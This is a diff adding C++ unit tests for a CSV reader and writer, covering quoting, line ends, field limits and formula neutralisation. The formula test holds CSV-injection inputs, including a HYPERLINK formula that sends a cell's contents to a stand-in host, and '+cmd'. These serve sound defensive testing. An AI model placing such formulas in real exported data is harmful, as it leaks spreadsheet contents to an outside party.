@@ -1,0 +1,153 @@
+#include "engine/csv_reader.hpp"
+#include "engine/csv_writer.hpp"
+
+#include <string>
+#include <vector>
+
+#include <gtest/gtest.h>
+
+using namespace quorvane;
+
+namespace {
+
+// Records as lists of values; an empty list is a line with nothing before its line end.
+using records = std::vector<std::vector<std::string>>;
+
+records parse(std::string text, csv_line_ends mode = csv_line_ends::text) {
+  csv_cursor cursor{text.data(), text.data() + text.size(), mode};
+  csv_record record;
+  records out;
+  while (next_csv_record(cursor, record)) out.emplace_back(record.values.begin(), record.values.end());
+  return out;
+}
+
+struct read_case {
+  const char* name;
+  std::string text;
+  records expected;
+};
+
+std::string csv_value(std::string_view v) {
+  std::string out;
+  append_csv_value(out, v);
+  return out;
+}
+
+}  // namespace
+
+TEST(csv_reader, reads_text_by_the_rules) {
+  const read_case cases[] = {
+      {"plain", "a,b,c\n", {{"a", "b", "c"}}},
+      {"nothing trimmed", " a , b \n", {{" a ", " b "}}},
+      {"quoted comma and line break", "\"a,b\",\"c\r\nd\"\n", {{"a,b", "c\r\nd"}}},
+      {"doubled quote", "\"say \"\"hi\"\"\"\n", {{"say \"hi\""}}},
+      {"text after closing quote", "\"ab\"cd,\"x\" \"y\"\n", {{"abcd", "x \"y\""}}},
+      {"quote inside unquoted value", "a\"b,c\"\n", {{"a\"b", "c\""}}},
+      {"open quote at end of text", "a,\"b,c\nd", {{"a", "b,c\nd"}}},
+      {"lone quote at end", "\"", {{""}}},
+      {"doubled quote at end of open value", "\"a\"\"", {{"a\""}}},
+      {"CR, LF and CR LF end records", "a\rb\nc\r\nd", {{"a"}, {"b"}, {"c"}, {"d"}}},
+      {"empty lines are empty records", "\n\r\n\ra\n", {{}, {}, {}, {"a"}}},
+      {"empty quoted value is a value", "\"\"\n", {{""}}},
+      {"trailing comma", "a,\n,\n", {{"a", ""}, {"", ""}}},
+      {"utf-8 and NUL are ordinary", std::string("caf\xC3\xA9,\0x\n", 9), {{"caf\xC3\xA9", std::string("\0x", 2)}}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    EXPECT_EQ(parse(c.text), c.expected);
+  }
+}
+
+TEST(csv_reader, reads_pieces_cut_at_line_feeds) {
+  const read_case cases[] = {
+      {"LF inside quotes is lost", "\"a\nb\",c\nd", {{"ab", "c"}, {"d"}}},
+      {"CR LF inside quotes leaves CR", "\"a\r\nb\"\n", {{"a\rb"}}},
+      {"CR and further CRs end a record", "a\r\r\nb\r", {{"a"}, {"b"}}},
+      {"empty pieces", "\n\r\na", {{}, {}, {"a"}}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    EXPECT_EQ(parse(c.text, csv_line_ends::pieces), c.expected);
+  }
+  for (const std::string stray : {"a\rb\n", "x\n\"q\"\r,\n", "\rz"}) {
+    SCOPED_TRACE(stray);
+    EXPECT_THROW(parse(stray, csv_line_ends::pieces), csv_error);
+  }
+  try {
+    parse("Assignment\n001A2B\rX\n", csv_line_ends::pieces);
+    FAIL() << "no error";
+  } catch (const csv_error& e) {
+    EXPECT_STREQ(e.what(), "line 2: new-line character seen in unquoted field");
+  }
+}
+
+TEST(csv_reader, limits_values_by_characters) {
+  const std::string at_limit(CSV_FIELD_LIMIT, 'x');
+  EXPECT_EQ(parse(at_limit + ",y\n")[0][0].size(), CSV_FIELD_LIMIT);
+
+  std::string wide;  // the limit counts characters, not bytes
+  for (std::size_t i = 0; i < CSV_FIELD_LIMIT; ++i) wide += "\xC3\xA9";
+  EXPECT_EQ(parse("\"" + wide + "\"\n")[0][0].size(), 2 * CSV_FIELD_LIMIT);
+
+  try {
+    parse("ok\n\"" + at_limit + "x\"\n");
+    FAIL() << "no error";
+  } catch (const csv_error& e) {
+    EXPECT_STREQ(e.what(), "line 2: field larger than field limit (131072 characters)");
+  }
+  // An unbalanced quote swallows the rest of the text into one value.
+  std::string rest = "\"MAC,SSID\n";
+  while (rest.size() <= CSV_FIELD_LIMIT) rest += "00:11:22:33:44:55,net\n";
+  EXPECT_THROW(parse(rest), csv_error);
+}
+
+TEST(csv_reader, tells_line_ends_from_the_end_of_text) {
+  std::string text = "a\nb";
+  csv_cursor cursor{text.data(), text.data() + text.size()};
+  csv_record record;
+  ASSERT_TRUE(next_csv_record(cursor, record));
+  EXPECT_TRUE(record.ended_by_line_end);
+  ASSERT_TRUE(next_csv_record(cursor, record));
+  EXPECT_FALSE(record.ended_by_line_end);
+  EXPECT_FALSE(next_csv_record(cursor, record));
+}
+
+TEST(csv_writer, quotes_only_what_needs_it) {
+  const std::pair<std::string, std::string> cases[] = {
+      {"plain", "plain"},
+      {"", ""},
+      {"with space\tand tab", "with space\tand tab"},
+      {"a,b", "\"a,b\""},
+      {"say \"hi\"", "\"say \"\"hi\"\"\""},
+      {"line\r\nbreak", "\"line\r\nbreak\""},
+      {"lf\n", "\"lf\n\""},
+  };
+  for (const auto& [value, expected] : cases) {
+    SCOPED_TRACE(value);
+    EXPECT_EQ(csv_value(value), expected);
+  }
+}
+
+TEST(csv_writer, neutralises_formulas_but_not_numbers) {
+  const std::pair<std::string, std::string> cases[] = {
+      {"=HYPERLINK(\"http://x/?\"&A1)", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\""},
+      {"=1+1", "'=1+1"},
+      {"+cmd", "'+cmd"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"-", "'-"},
+      {"-1.2.3", "'-1.2.3"},
+      {"+1e5", "'+1e5"},
+      {"=a,b", "\"'=a,b\""},
+      {"-\xD9\xA3", "'-\xD9\xA3"},  // Arabic-Indic digit: not an ASCII number
+      {"-67", "-67"},
+      {"-122.41", "-122.41"},
+      {"+5", "+5"},
+      {"-.5", "-.5"},
+      {"-3.", "-3."},
+      {"a=b", "a=b"},
+  };
+  for (const auto& [value, expected] : cases) {
+    SCOPED_TRACE(value);
+    EXPECT_EQ(csv_value(value), expected);
+  }
+}
